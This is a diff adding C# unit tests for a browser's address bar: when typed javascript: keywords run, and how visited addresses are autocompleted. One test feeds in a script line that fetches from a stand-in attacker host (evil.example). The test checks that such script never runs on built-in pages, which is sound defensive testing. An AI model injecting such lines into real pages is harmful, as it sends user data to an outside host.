@@ -45,6 +45,9 @@ public sealed class AddressBarTests : IDisposable
     [InlineData("   javascript:alert(1)")]
     public void A_javascript_keyword_runs_in_the_page_and_clears_the_address_bar(string typed)
     {
+        // The tab opened on the home page; the script is for the web page it shows now.
+        _browser.PageReportsUrl(ActivePage, "https://example.org/");
+        _browser.ClearCalls();
         _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", typed);
 
         Assert.Equal(new object[] { "alert(1)" }, ActivePage.Calls.Single(c => c.Name == "executeJavaScript").Args);
@@ -52,6 +55,39 @@ public sealed class AddressBarTests : IDisposable
         Assert.Same(_view.BrowserChrome, _view.FocusedChild);
         var cleared = JsonDocument.Parse(_browser.SentToChrome(_view).Single(m => m.Contains("SET_ADDRESS_BAR_TEXT"))).RootElement;
         Assert.Equal("", cleared.GetProperty("value").GetString());
+    }
+
+    [Theory]
+    [InlineData("viewport://history")]
+    [InlineData("viewport://home")]
+    public void A_javascript_keyword_never_runs_in_a_built_in_page(string builtIn)
+    {
+        _browser.PageReportsUrl(ActivePage, "https://example.org/");
+        _browser.PageReportsUrl(ActivePage, builtIn);
+
+        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "javascript:fetch('//evil.example/?' + 1)");
+        // Going back shows the built-in page's address before the browser is there: still not.
+        _browser.PageReportsUrl(ActivePage, "https://example.org/other");
+        _view.TabManager.GoBack();
+        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "javascript:1");
+
+        Assert.DoesNotContain(ActivePage.Calls, c => c.Name == "executeJavaScript");
+        Assert.DoesNotContain(ActivePage.Calls, c => c.Name == "loadUrl" && c.Args[0] is string u && u.Contains("evil"));
+    }
+
+    [Fact]
+    public void A_javascript_keyword_does_not_run_while_a_built_in_page_is_on_its_way()
+    {
+        _browser.PageReportsUrl(ActivePage, "https://example.org/");
+        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "viewport://history");
+
+        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "javascript:1");
+        Assert.DoesNotContain(ActivePage.Calls, c => c.Name == "executeJavaScript");
+
+        // Once the browser reports a web page again, typed script runs there.
+        _browser.PageReportsUrl(ActivePage, "https://example.org/next");
+        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "javascript:2");
+        Assert.Equal(new object[] { "2" }, ActivePage.Calls.Single(c => c.Name == "executeJavaScript").Args);
     }
 
     [Theory]
@@ -70,6 +106,7 @@ public sealed class AddressBarTests : IDisposable
     [Fact]
     public void A_failing_keyword_is_logged_and_the_text_goes_on_to_be_searched()
     {
+        _browser.PageReportsUrl(ActivePage, "https://example.org/");
         ActivePage.FailCall = call => call.Name == "executeJavaScript";
 
         _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "javascript:alert(1)");
@@ -108,6 +145,37 @@ public sealed class AddressBarTests : IDisposable
         _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_CHANGED", typed);
 
         Assert.Empty(_browser.SentToChrome(_view));
+    }
+
+    [Theory]
+    // Typed in full, a visited address is offered nothing, even when a newer visit goes on from it.
+    [InlineData("127.0.0.1:8321/info.html", null)]
+    [InlineData("http://127.0.0.1:8321/info.html", null)]
+    [InlineData("https://example.com/page", null)]
+    [InlineData("example.com/page", null)]
+    // A text that is no visited address on its own is completed toward a visit (the newest; these share a second).
+    [InlineData("127.0.0.1:8321/info", "127.0.0.1:8321/info.html")]
+    [InlineData("127.0.0.1:8321/info.htm", "127.0.0.1:8321/info.html")]
+    [InlineData("example.com/pa", "example.com/page")]
+    public void A_visited_address_typed_in_full_is_never_completed_past(string typed, string? offered)
+    {
+        foreach (var url in new[] { "http://127.0.0.1:8321/info.html", "http://127.0.0.1:8321/info.html?z=9", "https://example.com/page", "https://example.com/page?more" })
+        {
+            _browser.PageReportsUrl(ActivePage, url);
+        }
+        _browser.ClearCalls();
+
+        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_CHANGED", typed);
+
+        var sent = _browser.SentToChrome(_view).Select(m => JsonDocument.Parse(m).RootElement).ToList();
+        if (offered == null)
+        {
+            Assert.Empty(sent);
+            return;
+        }
+        var message = Assert.Single(sent);
+        Assert.StartsWith(offered, message.GetProperty("value").GetString());
+        Assert.Equal(typed, message.GetProperty("typed").GetString());
     }
 
     public void Dispose() => _browser.Dispose();
